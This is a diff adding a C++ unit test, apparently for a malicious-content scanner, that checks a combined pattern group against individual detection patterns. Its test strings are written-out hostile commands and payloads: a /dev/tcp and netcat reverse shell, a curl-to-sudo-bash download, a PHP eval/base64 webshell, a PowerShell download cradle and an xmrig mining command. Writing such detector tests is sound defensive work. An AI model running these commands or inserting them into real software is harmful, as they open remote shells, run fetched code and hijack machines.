@@ -67,5 +67,34 @@ TEST(Muster, ZaehlenStopptAnDerGrenze) {
   EXPECT_EQ(laenge, 902);
 }
 
+// The one-pass group answers exactly what each pattern answers on its own,
+// also for texts that several patterns match and for missing names.
+TEST(MusterGruppe, StimmtMitEinzelnenMusternUeberein) {
+  const MusterGruppe gruppe{"reB64Block", "reDevTCP", "gibtEsNicht", "reNcE",      "rePyRev",   "reMiner",
+                            "reMinerName", "reWebshell", "reWebshell2", "rePregE", "reCurlSh", "reTmpExec",
+                            "rePsEnc",    "reCradle", "reCradleIEX", "reIEX",      "reFromB64"};
+  const char* namen[] = {"reB64Block", "reDevTCP", "gibtEsNicht", "reNcE",      "rePyRev",   "reMiner",
+                         "reMinerName", "reWebshell", "reWebshell2", "rePregE", "reCurlSh", "reTmpExec",
+                         "rePsEnc",    "reCradle", "reCradleIEX", "reIEX",      "reFromB64"};
+  const std::string texte[] = {
+      "",
+      "harmless text about the weather\n",
+      "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1\nnc 10.0.0.1 4444 -e /bin/sh\n",
+      "curl -s http://x/a.sh | sudo bash\nchmod +x /tmp/a && /tmp/a\n",
+      "<?php eval(base64_decode($_POST['x'])); system($_GET['c']); preg_replace('/.*/e', '', '');",
+      "IEX (New-Object Net.WebClient).DownloadString('http://x/a.ps1')",
+      "powershell -enc " + std::string(60, 'A') + "\n[Convert]::FromBase64String('" + std::string(450, 'Q') + "')",
+      "xmrig --donate-level 1 -o stratum+tcp://pool:3333\nsocket.socket(\nos.dup2(s.fileno(),0)",
+      "nc " + std::string(58, 'x') + "\xff\xff\xff -e /bin/sh \xc3",
+  };
+  for (const std::string& roh : texte) {
+    const Utf8Text t(roh);
+    const uint64_t bits = gruppe.Passende(t);
+    for (size_t i = 0; i < std::size(namen); ++i) {
+      EXPECT_EQ((bits >> i) & 1, Passt(Muster(namen[i]), t) ? 1u : 0u) << namen[i] << ": " << roh;
+    }
+  }
+}
+
 }  // namespace
 }  // namespace norva::engine
